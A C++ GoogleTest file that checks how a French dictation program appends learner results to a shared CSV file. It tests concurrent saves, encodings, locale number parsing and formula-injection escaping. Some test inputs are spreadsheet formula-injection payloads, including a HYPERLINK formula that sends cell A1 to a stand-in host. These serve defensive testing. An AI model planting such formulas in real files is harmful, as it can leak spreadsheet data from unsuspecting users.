// The result file as a class and a spreadsheet meet it: thirty learners
// saving into one new file at the same moment, hostile names and titles,
// numbers that read as numbers in English and French spreadsheets, files a
// spreadsheet saved in Windows-1252 and older files' headers.
#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "console/cp437.h"
#include "console/files.h"
#include "soniverb/results.h"
#include "tests/support/test_files.h"

namespace {

using testsupport::read_bytes;
using testsupport::TempDir;

soniverb::SessionResult result_of(const std::string& learner, const std::string& exercise) {
    soniverb::SessionResult r;
    r.when = "2026-03-05T14:07:09+01:00";
    r.learner = con::cp437(learner);
    r.exercise = con::cp437(exercise);
    r.test_mode = true;
    r.tries = 3;
    r.seconds = 95;
    r.words = 12;
    r.written = 3;
    r.extra_letters = 1;
    r.percentage = 79;
    r.exercise_words = 12;
    r.words_reached = 12;
    r.failed_words = {con::cp437("marché"), "poivre", con::cp437("marché")};
    return r;
}

std::vector<std::string> lines_of(const std::string& bytes) {
    std::vector<std::string> lines;
    std::istringstream in(bytes);
    for (std::string line; std::getline(in, line);) lines.push_back(line);
    return lines;
}

// The output of a shell command, and whether it ended with status 0.
bool run_command(const std::string& command, std::string& output) {
    output.clear();
    FILE* pipe = ::popen(command.c_str(), "r");
    if (pipe == nullptr) return false;
    char buffer[4096];
    std::size_t n;
    while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) output.append(buffer, n);
    return ::pclose(pipe) == 0;
}

bool have_command(const std::string& name) {
    std::string ignored;
    return run_command("command -v " + name + " >/dev/null 2>&1", ignored);
}

const std::string kHeader =
    "date,apprenant,exercice,mode,essais,durée (s),mots,mots identifiés,échecs,pourcentage,"
    "dont lettres en trop,mots de l'exercice,mots atteints,mots échoués";

// Thirty learners finishing at the same moment, each a process of its own,
// on a file that does not exist yet: one header, thirty whole lines, and the
// file UTF-8 throughout (a line cut in the middle of a letter would turn the
// next save into code page 437).
TEST(ResultFile, ThirtyLearnersSavingAtOnceGetOneHeaderAndThirtyWholeLines) {
    TempDir dir("results");
    const std::string path = dir.file("classe.csv");
    constexpr int kLearners = 30;
    int start[2];
    ASSERT_EQ(::pipe(start), 0);
    std::vector<pid_t> children;
    for (int i = 0; i < kLearners; ++i) {
        const pid_t pid = ::fork();
        ASSERT_GE(pid, 0);
        if (pid == 0) {
            ::close(start[1]);
            char go;
            // Every learner waits here until the pipe closes: all start together.
            while (::read(start[0], &go, 1) > 0) {
            }
            const bool ok = soniverb::append_result(
                path, result_of("Élève n°" + std::to_string(i) + " — «ça»", "Dictée à l'école"));
            std::_Exit(ok ? 0 : 1);
        }
        children.push_back(pid);
    }
    ::close(start[0]);
    ::close(start[1]);
    for (const pid_t pid : children) {
        int status = 0;
        ASSERT_EQ(::waitpid(pid, &status, 0), pid);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    }
    const std::string bytes = read_bytes(path);
    EXPECT_TRUE(con::valid_utf8(bytes));
    const std::vector<std::string> lines = lines_of(bytes);
    ASSERT_EQ(lines.size(), 1u + kLearners) << bytes;
    EXPECT_EQ(lines[0], kHeader);
    std::set<std::string> learners;
    for (std::size_t i = 1; i < lines.size(); ++i) {
        const std::string& line = lines[i];
        EXPECT_EQ(line.rfind("2026-03-05T14:07:09+01:00,Élève n°", 0), 0u) << line;
        const std::size_t name_end = line.find(',', 26);
        ASSERT_NE(name_end, std::string::npos) << line;
        learners.insert(line.substr(26, name_end - 26));
        EXPECT_EQ(line.substr(name_end),
                  ",Dictée à l'école,test,3,95,12,9,3,79,1,12,12,marché poivre marché")
            << line;
    }
    EXPECT_EQ(learners.size(), static_cast<std::size_t>(kLearners));
    // Nothing left beside the file.
    std::size_t entries = 0;
    for ([[maybe_unused]] const auto& e : std::filesystem::directory_iterator(dir.path()))
        ++entries;
    EXPECT_EQ(entries, 1u);
}

// A cell that starts like a formula is text with an apostrophe before it; a
// separator of either kind, a quote or a line end gets the cell quoted.
TEST(ResultFile, NamesAndTitlesThatLookLikeFormulasStayText) {
    struct Case {
        const char* text;
        const char* cell;
    } const cases[] = {
        {"Zoé", "Zoé"},
        {"Jean-Paul", "Jean-Paul"},
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://x.example/?\"&A1;\"clic\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"clic\"\")\""},
        {"+33 6 12", "'+33 6 12"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\tcachée", "'\tcachée"},
        {"\r=1", "\"'\r=1\""},
        {"Martin, Zoé", "\"Martin, Zoé\""},
        {"Martin; Zoé", "\"Martin; Zoé\""},
        {"dit \"Zozo\"", "\"dit \"\"Zozo\"\"\""},
        {"deux\nlignes", "\"deux\nlignes\""},
        {"'déjà", "'déjà"},
        {"", ""},
    };
    for (const Case& k : cases) {
        SCOPED_TRACE(k.text);
        EXPECT_EQ(soniverb::csv_cell(con::cp437(k.text)), con::cp437(k.cell));
    }
}

// A teacher's saved file of many sessions, with the learners' hostile names
// and titles, as Python's csv module reads it back: every cell as it was
// typed (with its apostrophe when it looked like a formula).
TEST(ResultFile, PythonsCsvReaderReadsEveryCellBack) {
    if (!have_command("python3")) GTEST_SKIP() << "python3 is not installed";
    TempDir dir("results");
    const std::string path = dir.file("classe.csv");
    const std::vector<std::pair<std::string, std::string>> sessions = {
        {"Zoé, Martin", "Dictée 1"},
        {"=HYPERLINK(\"http://x.example\";\"clic\")", "-Le chat; le chien"},
        {"@Paul", "\"Guillemets\""},
    };
    for (const auto& [learner, exercise] : sessions)
        ASSERT_TRUE(soniverb::append_result(path, result_of(learner, exercise)));
    std::string out;
    ASSERT_TRUE(
        run_command("python3 -c 'import csv,sys\n"
                    "for row in csv.reader(open(sys.argv[1], encoding=\"utf-8\", "
                    "newline=\"\")): print(\"|\".join(row))' " +
                        path,
                    out))
        << out;
    EXPECT_EQ(out,
              "date|apprenant|exercice|mode|essais|durée (s)|mots|mots identifiés|échecs|"
              "pourcentage|dont lettres en trop|mots de l'exercice|mots atteints|mots échoués\n"
              "2026-03-05T14:07:09+01:00|Zoé, Martin|Dictée 1|test|3|95|12|9|3|79|1|12|12|"
              "marché poivre marché\n"
              "2026-03-05T14:07:09+01:00|'=HYPERLINK(\"http://x.example\";\"clic\")|'-Le "
              "chat; le chien|test|3|95|12|9|3|79|1|12|12|marché poivre marché\n"
              "2026-03-05T14:07:09+01:00|'@Paul|\"Guillemets\"|test|3|95|12|9|3|79|1|12|12|"
              "marché poivre marché\n");
}

// LibreOffice Calc opening the file with an English and then a French
// language for the import: every number cell is a number (a decimal point
// would be text in French), and no cell is a formula.
TEST(ResultFile, LibreOfficeReadsEveryNumberAsANumberInEnglishAndFrench) {
    if (!have_command("soffice") || !have_command("python3"))
        GTEST_SKIP() << "LibreOffice (libreoffice-calc-nogui) is not installed";
    TempDir dir("results");
    const std::string path = dir.file("classe.csv");
    soniverb::SessionResult half = result_of("=HYPERLINK(\"http://x.example\";\"clic\")", "+1");
    ASSERT_TRUE(soniverb::append_result(path, half));
    half.learner = con::cp437("Zoé; Martin");
    half.exercise = con::cp437("@Dictée");
    ASSERT_TRUE(soniverb::append_result(path, half));
    // The cells of each sheet, as "type:value" (float, string...), one row a
    // line, from the flat OpenDocument file LibreOffice writes (equal cells side
    // by side are one element there, with a repeat count).
    const std::string cells_of_sheet =
        "import sys, xml.etree.ElementTree as E\n"
        "T='{urn:oasis:names:tc:opendocument:xmlns:table:1.0}'\n"
        "O='{urn:oasis:names:tc:opendocument:xmlns:office:1.0}'\n"
        "X='{urn:oasis:names:tc:opendocument:xmlns:text:1.0}'\n"
        "for row in E.parse(sys.argv[1]).iter(T+'table-row'):\n"
        "  cells=[]\n"
        "  for c in row.iter(T+'table-cell'):\n"
        "    if c.get(T+'formula'): cells.append('formula'); continue\n"
        "    t=c.get(O+'value-type')\n"
        "    p=''.join(''.join(p.itertext()) for p in c.iter(X+'p'))\n"
        "    n=int(c.get(T+'number-columns-repeated') or 1)\n"
        "    if t: cells.extend([t+':'+(c.get(O+'value') or p)]*n)\n"
        "  print('|'.join(cells))\n";
    { std::ofstream(dir.file("cells.py")) << cells_of_sheet; }
    for (const char* language : {"1033", "1036"}) {
        SCOPED_TRACE(language);
        const std::string out_dir = dir.file(std::string("out") + language);
        std::string log;
        // Comma, double quote, UTF-8, from line 1, default column types, the
        // import's language.
        ASSERT_TRUE(run_command("cd " + dir.path().string() + " && HOME=" + dir.path().string() +
                                    " soffice -env:UserInstallation=file://" + dir.path().string() +
                                    "/profile --headless --norestore --infilter=CSV:44,34,76,1,," +
                                    language + " --convert-to fods --outdir " + out_dir + " " +
                                    path + " 2>&1",
                                log))
            << log;
        std::string rows;
        ASSERT_TRUE(
            run_command("python3 " + dir.file("cells.py") + " " + out_dir + "/classe.fods", rows))
            << log;
        const std::string numbers =
            "|float:3|float:95|float:12|float:9|float:3|float:79|float:1|float:12|float:12"
            "|string:marché poivre marché";
        EXPECT_EQ(rows,
                  "string:date|string:apprenant|string:exercice|string:mode|string:essais|"
                  "string:durée (s)|string:mots|string:mots identifiés|string:échecs|"
                  "string:pourcentage|string:dont lettres en trop|string:mots de l'exercice|"
                  "string:mots atteints|string:mots échoués\n"
                  "string:2026-03-05T14:07:09+01:00|string:'=HYPERLINK(\"http://x.example\";"
                  "\"clic\")|string:'+1|string:test" +
                      numbers +
                      "\n"
                      "string:2026-03-05T14:07:09+01:00|string:Zoé; Martin|string:'@Dictée|"
                      "string:test" +
                      numbers + "\n");
    }
}

// A file a French spreadsheet saved (Windows-1252, CR LF, semicolons) stays
// so: the new line in its characters and with its separator, the header it
// has kept, nothing in code page 437 or UTF-8 mixed in.
TEST(ResultFile, AFileSavedInWindows1252StaysWindows1252) {
    TempDir dir("results");
    const std::string path = dir.file("classe.csv");
    const std::string before =
        "date;apprenant;exercice;mode;essais;dur\xe9"
        "e (s);mots;mots identifi\xe9s;\xe9"
        "checs;"
        "pourcentage\r\n"
        "2026-01-05T09:00:00+01:00;Ma\xeblle;Dict\xe9"
        "e;test;4;60;3;3;0;100\r\n";
    { std::ofstream(path, std::ios::binary) << before; }
    ASSERT_TRUE(soniverb::append_result(path, result_of("Zoé Mañez", "Dictée à l'école ■")));
    EXPECT_EQ(read_bytes(path), before +
                                    "2026-03-05T14:07:09+01:00;Zo\xe9 Ma\xf1"
                                    "ez;Dict\xe9"
                                    "e \xe0 l'\xe9"
                                    "cole ?;test;3;95;12;9;3;79;1;12;12;march\xe9"
                                    " poivre march\xe9\r\n");
}

// An existing file keeps its header (an older one too, without the last
// column), and a last line without its line end gets one before the new line.
TEST(ResultFile, AnOlderFileKeepsItsHeaderAndLinesStayWhole) {
    TempDir dir("results");
    const std::string path = dir.file("classe.csv");
    const std::string before =
        "date,apprenant,exercice,mode,essais,durée (s),mots,mots identifiés,échecs,pourcentage\n"
        "2026-01-05T09:00:00+01:00,Maëlle,Dictée,test,4,60,3,3,0,100";
    { std::ofstream(path, std::ios::binary) << before; }
    ASSERT_TRUE(soniverb::append_result(path, result_of("Zoé", "Dictée")));
    EXPECT_EQ(read_bytes(path),
              before +
                  "\n2026-03-05T14:07:09+01:00,Zoé,Dictée,test,3,95,12,9,3,79,1,12,12,"
                  "marché poivre marché\n");
    // An empty file is a new one: it gets the header.
    const std::string empty = dir.file("vide.csv");
    std::ofstream(empty).close();
    ASSERT_TRUE(soniverb::append_result(empty, result_of("Zoé", "Dictée")));
    EXPECT_EQ(lines_of(read_bytes(empty)).front(), kHeader);
}

}  // namespace
